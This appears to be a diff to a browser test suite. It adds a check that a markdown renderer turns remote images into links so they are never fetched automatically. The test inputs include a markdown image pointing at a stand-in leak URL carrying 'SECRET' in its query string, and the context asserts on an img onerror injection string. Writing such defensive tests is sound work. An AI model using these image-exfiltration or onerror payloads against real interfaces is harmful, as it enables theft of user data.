@@ -147,6 +147,24 @@ describe('web client in a browser', () => {
     });
     assert.deepEqual([rendered.elements, rendered.href], [0, '#']);
     assert.match(rendered.text, /<img src=x onerror=/);
+
+    // An image somewhere else would be fetched the moment the answer shows, telling that
+    // host whatever its address carries: it becomes a link. The page's own images are shown.
+    const images = await page.evaluate(async () => {
+      const { renderMarkdown } = await import('/assets/js/markdown.js');
+      const box = document.createElement('div');
+      box.innerHTML = renderMarkdown('![x](http://127.0.0.2:9/leak?d=SECRET) ![](//elsewhere.example/a.png) ![dot](data:image/png;base64,AAAA) ![own](/assets/app.css)');
+      return {
+        imgs: [...box.querySelectorAll('img')].map((i) => i.getAttribute('src')),
+        links: [...box.querySelectorAll('a')].map((a) => [a.getAttribute('href'), a.textContent]),
+      };
+    });
+    assert.deepEqual(images.imgs, ['/assets/app.css']);
+    assert.deepEqual(images.links, [
+      ['http://127.0.0.2:9/leak?d=SECRET', '🖼 x'],
+      ['//elsewhere.example/a.png', '🖼 //elsewhere.example/a.png'],
+      ['#', '🖼 dot'],
+    ]);
     assert.equal(await page.evaluate(() => window.__kwInjected), undefined);
     assert.equal(await page.locator('#explorer-tree img, #tabstrip img').count(), 0);
   });
